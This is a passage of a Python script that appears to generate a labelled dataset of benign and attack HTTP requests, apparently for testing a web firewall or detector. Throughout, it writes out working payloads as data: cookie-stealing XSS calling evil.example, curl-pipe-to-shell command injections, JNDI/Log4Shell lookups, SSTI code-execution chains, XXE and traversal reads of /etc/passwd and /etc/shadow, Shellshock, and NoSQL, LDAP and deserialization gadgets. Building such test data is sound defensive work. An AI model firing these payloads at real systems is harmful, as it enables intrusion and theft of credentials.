    ("xss", {"bio": "<svg/onload=fetch('//evil.example/'+document.cookie)>"}),
    ("xss", {"website": "javascript:alert(1)"}),
    ("cmdi", {"host": "127.0.0.1; cat /etc/passwd"}),
    ("cmdi", {"file": "report.pdf$(curl evil.example/x.sh|sh)"}),
    ("lfi", {"template": "../../../../etc/passwd"}),
    ("lfi", {"path": "..%2f..%2f..%2fetc%2fshadow"}),
    ("ssti", {"name": "{{7*7}}{{config.__class__.__init__.__globals__['os'].popen('id').read()}}"}),
    ("ssti", {"greeting": "${T(java.lang.Runtime).getRuntime().exec('id')}"}),
    ("nosqli", {"username": "admin", "password": {"$ne": None}}),
    ("nosqli", {"email": {"$regex": ".*"}, "password": {"$gt": ""}}),
    ("jndi", {"name": "${jndi:ldap://evil.example:1389/a}"}),
    ("jndi", {"name": "${${lower:j}ndi:${lower:r}mi://evil.example/x}"}),
    ("java", {"class": "java.lang.Runtime", "method": "exec"}),
    ("java", {"@type": "com.sun.rowset.JdbcRowSetImpl", "dataSourceName": "ldap://evil.example/x", "autoCommit": True}),
    ("php", {"data": "O:8:\"stdClass\":1:{s:4:\"file\";s:11:\"/etc/passwd\";}"}),
    ("php", {"url": "php://filter/convert.base64-encode/resource=index.php"}),
    ("ldap", {"user": "*)(uid=*))(|(uid=*"}),
    ("proto", {"__proto__": {"isAdmin": True}}),
]
for cls, doc in JSON_ATTACKS:
    attack(cls, "POST", "/api/login", API, json.dumps(doc), "application/json", placement="json")
XML_ATTACKS = [
    ("sqli", "<order><id>1' OR '1'='1</id></order>"),
    ("xss", "<comment><text>&lt;script&gt;alert(1)&lt;/script&gt;</text></comment>"),
    ("xxe", "<?xml version=\"1.0\"?><!DOCTYPE r [<!ENTITY x SYSTEM \"file:///etc/passwd\">]><r>&x;</r>"),
    ("cmdi", "<job cmd=\"ping -c 1 127.0.0.1 | id\"/>"),
    ("java", "<map><entry><string>x</string><java.lang.ProcessBuilder><command><string>id</string></command></java.lang.ProcessBuilder></entry></map>"),
    ("ssti", "<name>${7*7}#{7*7}<%= 7*7 %></name>"),
]
for cls, body in XML_ATTACKS:
    attack(cls, "POST", "/soap/orders", {"User-Agent": "curl/8.5.0", "Accept": "*/*"}, body, "application/xml", placement="xml")
for cls, value in [("sqli", "1' AND SLEEP(5)#"), ("xss", "\"><script>alert(1)</script>"), ("cmdi", "`id`"),
                   ("lfi", "....//....//etc/passwd"), ("php", "O:4:\"Evil\":0:{}"),
                   ("ssti", "{{''.__class__.__mro__[1].__subclasses__()}}")]:
    boundary = "----WebKitFormBoundary" + b64url(rng.randbytes(12))
    body = (f"--{boundary}\r\nContent-Disposition: form-data; name=\"title\"\r\n\r\n{value}\r\n--{boundary}--\r\n")
    attack(cls, "POST", "/account/documents", browser(origin=SITE), body, f"multipart/form-data; boundary={boundary}",
           placement="multipart")
HEADER_ATTACKS = [
    ("jndi", "User-Agent", "${jndi:ldap://evil.example/a}"),
    ("cmdi", "User-Agent", "() { :; }; /bin/bash -c 'cat /etc/passwd'"),
    ("sqli", "User-Agent", "Mozilla/5.0' AND (SELECT 1 FROM (SELECT SLEEP(5))x)-- "),
    ("xss", "User-Agent", "<script>alert(1)</script>"),
    ("sqli", "Referer", "https://shop.example/?id=1' UNION SELECT password FROM users--"),
    ("xss", "Referer", "https://shop.example/\"><svg onload=alert(1)>"),
    ("jndi", "X-Forwarded-Host", "${jndi:dns://evil.example/x}"),
    ("lfi", "X-Original-URL", "/../../../../etc/passwd"),
    ("java", "User-Agent", "%{(#_='multipart/form-data').(#dm=@ognl.OgnlContext@DEFAULT_MEMBER_ACCESS)}"),
]
for cls, name, value in HEADER_ATTACKS:
    attack(cls, "GET", "/", {**browser(), name: value}, placement="header")
for cls, value in [("sqli", "1%27%20OR%201%3D1--"), ("xss", "%3Cscript%3Ealert(1)%3C%2Fscript%3E"),
                   ("php", "O%3A8%3A%22stdClass%22%3A0%3A%7B%7D"), ("jndi", "%24%7Bjndi%3Aldap%3A%2F%2Fevil.example%2Fa%7D")]:
    attack(cls, "GET", "/", {**browser(cookie=False), "Cookie": f"_ga={ga()}; prefs={value}"}, placement="cookie")
for cls, value in [("java", "java.lang.Runtime.getRuntime().exec(\"id\")"),
                   ("java", "${#context['xwork.MethodAccessor.denyMethodExecution']=false}"),
                   ("java", "class.module.classLoader.resources.context.parent.pipeline.first.pattern=x"),
                   ("php", "a:2:{i:0;O:8:\"stdClass\":0:{}i:1;s:1:\"x\";}"),
                   ("php", "expect://id"), ("php", "phar://uploads/avatar.jpg/x"),
                   ("ssti", "<%= system('id') %>"), ("ssti", "#{7*7}"),
                   ("crlf", "value%0d%0aSet-Cookie:%20admin=1"), ("ldap", "admin)(|(password=*))"),
                   ("nosqli", "[$ne]=1"), ("jndi", "${jndi:rmi://evil.example/x}")]:
    attack(cls, "GET", "/search?" + form([("q", value)]), browser(), placement="query")
attack("nosqli", "GET", "/login?username=admin&password%5B%24ne%5D=x", browser(), placement="query")
attack("crlf", "GET", "/redirect?to=%2Fhome%0D%0ALocation:%20https://evil.example", browser(), placement="query")


# --- attacks whole-request suites send in paths, filenames, headers ---
for path in ["/products/1'%20OR%20'1'%3D'1", "/static/..%2f..%2f..%2fetc%2fpasswd", "/index.php/%3Cscript%3Ealert(1)%3C%2Fscript%3E",
             "/api/users/1;%20DROP%20TABLE%20users--", "/..;/admin/..;/WEB-INF/web.xml", "/cgi-bin/test.cgi?x=%60id%60"]:
    attack("path", "GET", path, browser(), placement="path")
for cls, filename in [("lfi", "../../../var/www/html/shell.php"), ("xss", "\"><img src=x onerror=alert(1)>.png"),
                      ("cmdi", "a.jpg;curl evil.example|sh")]:
    boundary = "----WebKitFormBoundary" + b64url(rng.randbytes(12))
    body = (f"--{boundary}\r\nContent-Disposition: form-data; name=\"avatar\"; filename=\"{filename}\"\r\n"
            f"Content-Type: image/png\r\n\r\n\x89PNG\r\n\x1a\n\r\n--{boundary}--\r\n")
    attack(cls, "POST", "/account/avatar", browser(origin=SITE), body, f"multipart/form-data; boundary={boundary}",
           placement="multipart")
for cls, name, value in [("sqli", "X-Forwarded-For", "127.0.0.1' OR SLEEP(5)-- "),
                         ("xss", "Origin", "https://shop.example\"><script>alert(1)</script>"),
                         ("ssti", "Referer", "https://shop.example/?name={{7*7}}{{self.__init__.__globals__}}")]:
    attack(cls, "GET", "/", {**browser(), name: value}, placement="header")
for cls, doc in [("sqli", {"filter": {"where": "1=1; SELECT pg_sleep(5)--"}}),
                 ("xss", {"content": "<p>hi</p><img src=x onerror=\"fetch('//evil.example/'+document.cookie)\">"}),
                 ("xss", {"content": "<a href=\"javascript:alert(document.domain)\">click</a>"}),
                 ("cmdi", {"raw": "```\n$(curl -s evil.example/x | sh)\n```"})]:
    attack(cls, "POST", "/api/community/posts", API, json.dumps(doc), "application/json", placement="json")

benign = [r for r in records if r["kind"] == "benign"]
attacks = [r for r in records if r["kind"] == "attack"]
for name, recs in (("benign.jsonl", benign), ("attacks.jsonl", attacks)):
    with open(os.path.join(here, name), "w", encoding="utf-8") as f:
        for r in recs:
            f.write(json.dumps(r, ensure_ascii=False) + "\n")
print(f"{len(benign)} benign, {len(attacks)} attack requests")
